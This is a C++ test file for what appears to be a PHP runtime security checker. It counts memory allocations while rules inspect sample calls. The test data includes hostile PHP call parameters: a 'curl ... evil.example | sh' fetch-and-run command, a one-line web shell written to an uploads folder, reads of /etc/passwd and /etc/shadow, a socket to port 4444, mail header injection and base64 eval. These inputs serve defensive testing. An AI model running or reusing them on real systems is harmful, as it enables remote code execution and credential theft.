// The per-call path allocates nothing once rules are loaded: this binary
// interposes malloc and its relatives (the library resolves them here first)
// and counts every call made while counting is switched on, across 10,000
// checks of the example package's rules with the request's buffers.
#include <malloc.h>

#include <atomic>
#include <cstring>
#include <string>
#include <vector>

#include "harness.h"

extern "C" {
void *__libc_malloc(size_t);
void *__libc_calloc(size_t, size_t);
void *__libc_realloc(void *, size_t);
void *__libc_memalign(size_t, size_t);
void __libc_free(void *);
}

namespace {
std::atomic<bool> counting{false};
std::atomic<long> allocations{0};
void note() {
    if (counting.load(std::memory_order_relaxed)) allocations.fetch_add(1, std::memory_order_relaxed);
}
}  // namespace

extern "C" {
void *malloc(size_t n) {
    note();
    return __libc_malloc(n);
}
void *calloc(size_t a, size_t b) {
    note();
    return __libc_calloc(a, b);
}
void *realloc(void *p, size_t n) {
    note();
    return __libc_realloc(p, n);
}
int posix_memalign(void **out, size_t align, size_t n) {
    note();
    void *p = __libc_memalign(align, n);
    if (p == nullptr) return 12;  // ENOMEM
    *out = p;
    return 0;
}
void *aligned_alloc(size_t align, size_t n) {
    note();
    return __libc_memalign(align, n);
}
void free(void *p) { __libc_free(p); }
}

namespace {

TEST(RuntimeHotPath, TenThousandChecksOfTheExamplePackageAllocateNothing) {
    testutil::scratch_dir copy;
    testutil::copy_dir_files(std::string(SOURCE_ROOT) + "/examples", copy.path());
    rt::installation inst;
    const testutil::run_result built = testutil::run_make_storage({"mkbin"}, copy.path());
    ASSERT_EQ(built.status, 0) << built.err;
    const std::string path = copy.path() + "/.rules";
    vorq_copy_options o{path.c_str(), nullptr};
    ASSERT_EQ(vorq_make_global_copy(&o), 0);
    vorq_counter_saver_set_active(1, 1);  // timing on: the counters are on the path too
    // A malware directory makes the check_block rules hash the files that
    // calls name (the file marked here is the one the include names).
    testutil::scratch_dir malware;
    char hex[65];
    testutil::write_file(malware.file(vorq_get_sha256("/var/www/site/wp-content/uploads/shell.php", hex)), "");
    vorq_set_malware_directory_config(malware.path().c_str());

    // Calls of every family, with parameters that reach the prechecks.
    struct one {
        const char *func;
        std::vector<std::string> params;
    };
    const std::vector<one> calls = {
        {"system", {"curl -s http://evil.example/x | sh"}},
        {"exec", {"ls -la /tmp"}},
        {"include", {"/var/www/site/wp-content/uploads/shell.php"}},
        {"fopen", {"/etc/passwd", "r"}},
        {"file_put_contents", {"/var/www/site/uploads/a.php", "<?php system($_GET[1]);"}},
        {"fsockopen", {"smtp.example", "25"}},
        {"stream_socket_client", {"tcp://10.0.0.1:4444"}},
        {"mail", {"a@example.com", "subject", "body\r\nbcc: x@example.com"}},
        {"eval", {"base64_decode('ZWNobyAx');"}},
        {"symlink", {"/etc/shadow", "/var/www/site/x"}},
    };
    const std::string scripts[] = {"/var/www/site/index.php", "/wp-admin/includes/class-wp-upgrader.php",
                                   "/var/www/site/wp-cron.php"};
    long fired = 0;
    counting = true;
    for (int i = 0; i < 10000; ++i) {
        const one &c = calls[static_cast<size_t>(i) % calls.size()];
        if (i % 100 == 0) {
            // A new request: its buffers start afresh.
            vorq_queue_buffer_init(1);
            vorq_clear_prepared_buffer();
            vorq_add_prepared_buffer_req_data("HTTP_HOST=site.example");
            vorq_fix_prepared_buffer();
            vorq_check_result init;
            vorq_check_chain_rinit(&init, 0, 0, 0, scripts[0].c_str());
        }
        vorq_free_func_params_new();
        for (const std::string &p : c.params) vorq_add_func_param_new(p.c_str(), static_cast<int>(p.size()));
        vorq_set_cur_php_fname(scripts[static_cast<size_t>(i) % 3].c_str(), nullptr, 0);
        vorq_restore_buffer_for_dynamic();
        vorq_add_prepared_buffer_dyn_data(c.func);
        char d[3];
        if (vorq_is_function_hooked(c.func, d) == nullptr) {
            vorq_queue_buffer_anyop();
            continue;
        }
        vorq_queue_buffer_add(d[0]);
        if (vorq_get_params_flags(d) != 0) {
            char letter = d[0];
            vorq_param_check(&letter, nullptr, vorq_get_params_flags(d));
            if (letter != d[0]) vorq_queue_buffer_uppercase_last();
        }
        vorq_check_result r;
        vorq_check_chain(nullptr, &r, i % 2, c.func, vorq_queue_buffer_string(), vorq_queue_buffer_string_len(), 0, 0);
        if (r.has_result && r.recognizer != VORQ_RECOGNIZER_LOG) ++fired;
    }
    counting = false;
    vorq_counter_saver_set_active(0, 0);
    EXPECT_EQ(allocations.load(), 0);
    EXPECT_GT(fired, 0) << "the calls must reach rules that fire, or the count proves little";
}

// The interposer itself works: a load (which does allocate) is seen.
TEST(RuntimeHotPath, TheCounterSeesTheLibrarysAllocations) {
    rt::installation inst;
    rt::package p(rt::yaml(rt::rule(1, "c:e")));
    vorq_copy_options o{p.storage().c_str(), nullptr};
    allocations = 0;
    counting = true;
    const int rc = vorq_make_global_copy(&o);
    counting = false;
    ASSERT_EQ(rc, 0);
    EXPECT_GT(allocations.load(), 0);
}

}  // namespace
